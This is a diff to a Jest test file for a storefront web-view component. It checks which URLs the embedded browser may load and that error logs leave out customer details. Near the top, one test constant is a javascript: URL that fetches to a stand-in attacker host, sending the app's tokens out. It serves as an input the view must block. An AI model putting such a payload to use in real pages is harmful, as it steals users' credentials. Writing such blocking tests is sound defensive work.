@@ -154,11 +154,16 @@ describe('StorefrontView: the browser', () => {
 
 describe('StorefrontView: what the browser may load', () => {
   const LEAK = "javascript:fetch('https://evil.example/?'+JSON.stringify(appTokens))";
-  const ask = (request: { url: string; isTopFrame?: boolean }) =>
-    (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)({
-      navigationType: 'click',
-      ...request,
+  const ask = (request: { url: string; isTopFrame?: boolean }) => {
+    let answer: boolean | undefined;
+    act(() => {
+      answer = (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)({
+        navigationType: 'click',
+        ...request,
+      });
     });
+    return answer;
+  };
 
   it.each([
     LEAK,
@@ -204,9 +209,8 @@ describe('StorefrontView: what the browser may load', () => {
     const failure = new Error('Unable to open URL: mailto:help@shop.example?body=Order 1042, Ada');
     jest.mocked(openInSystem).mockRejectedValueOnce(failure);
     renderView();
-    await act(async () => {
-      expect(ask({ url: 'mailto:help@shop.example?body=Order 1042, Ada' })).toBe(false);
-    });
+    expect(ask({ url: 'mailto:help@shop.example?body=Order 1042, Ada' })).toBe(false);
+    await act(async () => {});
     expect(logError).toHaveBeenCalledWith('StorefrontView.openInSystem', expect.any(Error));
     const [, reported] = jest.mocked(logError).mock.calls[0] as [string, Error];
     expect(`${reported.message} ${reported.stack}`).not.toMatch(/help@|Ada/);
